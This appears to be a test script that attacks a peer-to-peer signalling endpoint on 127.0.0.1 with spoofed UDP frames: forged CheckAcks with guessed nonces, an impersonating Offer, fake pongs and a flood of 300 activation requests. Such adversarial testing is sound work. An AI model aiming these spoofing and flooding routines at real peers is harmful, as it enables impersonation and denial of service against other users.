#!/usr/bin/env python3
"""A stranger on its own UDP port attacking a signaling peer on 127.0.0.1.

Usage: signaling_spoof.py TARGET_PORT VICTIM_ID KNOWN_PEER_ID

Each packet travels as the P2P transport's signalling frame (0xFF, flags 0x83, vports 0xFFFF to
0xFFFF, plain body). Sent: CheckAcks from the known peer with guessed nonces, an Offer naming the
known peer, a StunEcho, echo pongs for the first transport ids, and a flood of ActivationRequests
under new online ids. Prints one line per kind with the count sent.
"""
import os
import socket
import struct
import sys
import time

FRAME = bytes([0xFF, 0x83, 0xFF, 0xFF, 0xFF, 0xFF])


def online_id(text):
    return text.encode()[:16].ljust(16, b"\0")


def handshake(kind, sender, receiver, nonce):
    body = b"PELO" + bytes([7, kind]) + online_id(sender) + online_id(receiver)
    body += struct.pack("<II", 99, 0) + b"\x0a\x00\x00\x09" + b"\0\0" + b"\0\0" + struct.pack("<Q", nonce)
    assert len(body) == 62
    return body


def control(kind, sender, receiver, mapped=b"\x0a\x00\x00\x09", reason=0):
    body = b"PELO" + bytes([16, kind]) + online_id(sender) + online_id(receiver)
    body += struct.pack("<I", 99) + mapped + b"\0\0" + struct.pack("<H", reason)
    assert len(body) == 50
    return body


def main():
    port, victim, known = int(sys.argv[1]), sys.argv[2], sys.argv[3]
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.bind(("127.0.0.1", 0))
    target = ("127.0.0.1", port)

    def send(body):
        s.sendto(FRAME + body, target)
        time.sleep(0.001)

    now_us = int(time.monotonic() * 1e6)
    guesses = [now_us, now_us - 1000, 0, 2**64 - 1] + [int.from_bytes(os.urandom(8), "little") for _ in range(6)]
    for nonce in guesses:
        send(handshake(4, known, victim, nonce))
    print("checkack", len(guesses))
    send(handshake(1, known, victim, 0))
    print("offer", 1)
    send(b"\x0a\x00\x00\x09\x13\x88")
    print("stunecho", 1)
    for conn_id in range(1, 51):
        send(b"PELO" + bytes([6]) + struct.pack("<IQ", conn_id, now_us))
    print("pong", 50)
    for i in range(300):
        send(control(1, "flood%d" % i, victim))
    print("activation", 300)
    sys.stdout.flush()


if __name__ == "__main__":
    main()
